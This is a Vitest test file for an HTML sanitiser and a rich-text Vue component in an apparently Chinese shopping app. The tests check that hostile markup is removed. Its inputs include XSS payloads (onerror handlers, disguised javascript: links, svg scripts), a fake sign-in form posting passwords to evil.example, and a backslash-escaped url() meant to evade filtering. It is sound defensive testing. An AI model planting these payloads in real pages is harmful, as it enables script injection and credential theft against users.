// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest'
import { flushPromises, mount } from '@vue/test-utils'
import { getCurrentPages, navigateTo } from '@/platform/container'
import { config } from '@/core/config'
import { sanitizeHtml } from './richText'
import RichText from './richText.vue'

describe('sanitizeHtml', () => {
  // Each row compares the whole output string, so additions count as well as removals: the picture
  // loses onerror but gains alt="", which the hook gives to pictures without a text of their own.
  it.each([
    ['a script element', '<p>hi</p><script>alert(1)</script>', '<p>hi</p>'],
    ['an event attribute', '<img src="a.png" onerror="alert(1)">', '<img src="a.png" alt="">'],
    ['an event attribute on any tag', '<div onclick="steal()" class="x">t</div>', '<div class="x">t</div>'],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['a javascript: link in disguise', '<a href=" JaVaScRiPt:alert(1)">go</a>', '<a>go</a>'],
    ['a script inside svg', '<svg><script>alert(1)</script></svg><b>x</b>', '<b>x</b>'],
  ])('removes %s', (_, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  it('keeps ordinary markup, styles, links and pictures', () => {
    const html =
      '<h3>规格</h3><p style="color: red;">红色<strong>加粗</strong><br></p>' +
      '<ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>' +
      '<a href="https://example.com/a">链接</a>' +
      '<img src="https://img.example.com/p/1.jpg" style="max-width:100%;height:auto;display:block;" alt="图">'
    // The rel attribute is the one expected change, as the hook sets it on links that keep their
    // href. The styles come back letter for letter because they name no url(, position, z-index or
    // backslash, so cleanStyle returns before rewriting them.
    expect(sanitizeHtml(html)).toBe(html.replace('">链接', '" rel="noopener noreferrer">链接'))
  })

  // What a hostile shop description tries: take the page over, fake a sign-in, leave the app.
  it.each([
    [
      'a password form posting to a foreign host',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
      '登录',
    ],
    ['a page-wide style sheet', '<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
    [
      'a fixed full-screen overlay',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">盖</div>',
      '<div style="inset: 0; background: rgb(255, 255, 255);">盖</div>',
    ],
    [
      'a frame with its own document',
      '<iframe srcdoc="<script>parent.x=1</script>"></iframe><p>y</p>',
      '<p>y</p>',
    ],
    ['a script link inside svg', '<svg><a xlink:href="javascript:alert(1)"><text>t</text></a></svg>', ''],
    [
      'a picture that runs code when it fails',
      '<img src=x onerror="window.__pwned=1">',
      '<img src="x" alt="">',
    ],
    ['a script link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['a base address for the page', '<base href="https://evil.example/"><p>z</p>', '<p>z</p>'],
    [
      'a link that is no web address',
      '<a href="/pages/prod/prod?prodid=1">站内</a><a href="tel:110">电话</a>',
      '<a>站内</a><a>电话</a>',
    ],
    [
      'an image-map area that is no web address',
      '<map name="m"><area href="/x" alt="x"></map>',
      '<map name="m"><area alt="x"></map>',
    ],
    [
      'a link that would open by itself',
      '<a href="https://ok.example/a" target="_top" ping="https://evil.example">ok</a>',
      '<a href="https://ok.example/a" rel="noopener noreferrer">ok</a>',
    ],
    [
      'a background fetched from a foreign host',
      '<p style="background-image:url(https://evil.example/t.png);color:red">bg</p>',
      '<p style="color: red;">bg</p>',
    ],
    [
      'a script and a failing picture after some text',
      '<p>a</p>b<script>window.__pwned=1</script><img src=x onerror="window.__pwned=1">',
      '<p>a</p>b<img src="x" alt="">',
    ],
    [
      "a background of the app's own origin outside the picture host",
      '<p style="background-image:url(/api/p/user/userInfo);color:red">own</p>',
      '<p style="color: red;">own</p>',
    ],
    [
      "a background of a foreign host under the picture host's path",
      `<p style="background-image:url(https://evil.example${new URL(config.picDomain, location.href).pathname}t.png)">f</p>`,
      '<p>f</p>',
    ],
    [
      'form fields outside a form',
      '<p>a</p><input name="p" value="1"><textarea>t</textarea><select><option>o</option></select><button>b</button>',
      '<p>a</p>tob',
    ],
    [
      'a style the parser cannot read but that names url(',
      '<p style="background:u\\72l(https://evil.example/t.png)">e</p>',
      '<p>e</p>',
    ],
  ])('takes out %s', (_, html, safe) => {
    // Forbidden fields lose their tags but keep their text, so the form leaves 登录 behind. Where a
    // style is touched, it is written anew from the browser's parse, which is why the overlay's
    // #fff returns as rgb(255, 255, 255) with new spacing. A background must match the picture
    // host in both origin and path: the row on the app's own origin fails on the path, the row
    // with the foreign host on the origin. The unreadable style is caught by its backslash and,
    // with nothing left from the parse, the attribute goes.
    expect(sanitizeHtml(html)).toBe(safe)
  })

  it('keeps a table with coloured, aligned text and a background from the picture host', () => {
    const html =
      '<table><tbody><tr><td style="color:#f00;text-align:center"><font color="blue">红</font></td></tr></tbody></table>'
    // The colour stays #f00 and is not turned into rgb(), which shows that a harmless style is not
    // rewritten.
    expect(sanitizeHtml(html)).toBe(html)
    // The address is allowed, but a style naming url( is still written anew. That puts quotes
    // around the address, and inside the attribute they are serialised as &quot;.
    expect(sanitizeHtml('<p style="background-image:url(/static/demo/a.png)">own</p>')).toContain(
      'url(&quot;/static/demo/a.png&quot;)',
    )
  })

  // These values return early, before the hooks are installed or the sanitiser is tried.
  it.each([null, undefined, ''])('gives "" for %s', (v) => {
    expect(sanitizeHtml(v)).toBe('')
  })
})

describe('richText', () => {
  it('draws only the sanitised markup', () => {
    const w = mount(RichText, {
      props: { nodes: '<p>描述</p><img src="x.png" onerror="alert(1)"><script>bad()</script>' },
    })
    expect(w.html()).toContain('<p>描述</p>')
    // toEqual compares the full set of attributes, so a leftover onerror would fail the test.
    expect(w.find('img').attributes()).toEqual({ src: 'x.png', alt: '' })
    expect(w.find('script').exists()).toBe(false)
  })

  it('opens a web link in the web view, over the page, and never takes the app itself elsewhere', async () => {
    // Puts one page into the stack first, so that the lengths and routes below can show whether
    // the web view was opened over it.
    await navigateTo({ url: '/pages/terms-page/terms-page?sts=serviceTerms' })
    const w = mount(RichText, {
      props: { nodes: '<p><a href="https://news.example/a?b=1&c=2"><b>新闻</b></a><a>无址</a></p>' },
      attachTo: document.body,
    })
    // Only a cancelable event can report defaultPrevented, so without this flag the check below
    // would fail whatever the component did.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    w.find('a:not([href])').element.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    // A link without an address is stopped like any other but opens nothing, so the stack keeps
    // its single page.
    expect(getCurrentPages()).toHaveLength(1)
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
    // The tap lands on the bold text inside the link, so the component has to find the link around
    // the element that was hit.
    w.find('b').element.dispatchEvent(tap)
    expect(tap.defaultPrevented).toBe(true)
    const pages = getCurrentPages()
    expect(pages.map((p) => p.route)).toEqual([
      'pages/terms-page/terms-page',
      'package-qizhen/pages/webview/index',
    ])
    // The address travels as one encoded query value. Unencoded, its own & would end the value
    // early and turn c=2 into a separate parameter of the web view page.
    expect(decodeURIComponent(pages[1].options.url)).toBe('https://news.example/a?b=1&c=2')
  })
})

describe('the sanitiser', () => {
  it('is fetched with the first rich text there is to draw, which shows once it has come', async () => {
    // The sanitiser and its pending fetch are kept in module variables, so only a newly loaded
    // module starts without them.
    vi.resetModules()
    const fresh = await import('./richText')
    // Imported after the reset as well, so the component shares its state with `fresh`; the copy
    // imported at the top belongs to the older module.
    const FreshText = (await import('./richText.vue')).default
    // an empty box fetches nothing
    const empty = mount(FreshText, { props: { nodes: '' } })
    // Gives a fetch started by mistake a chance to show before sanitizerReady is asked.
    await flushPromises()
    expect(fresh.sanitizerReady()).toBe(false)
    expect(empty.text()).toBe('')
    const w = mount(FreshText, { props: { nodes: '<p>公告</p><script>bad()</script>' } })
    // nothing unsanitised is drawn meanwhile
    expect(w.html()).not.toContain('公告')
    // The library's import takes an unknown time, so the check is repeated until the component has
    // drawn itself again.
    await vi.waitFor(() => expect(w.html()).toContain('<p>公告</p>'))
    expect(w.find('script').exists()).toBe(false)
    expect(fresh.sanitizerReady()).toBe(true)
  })
})
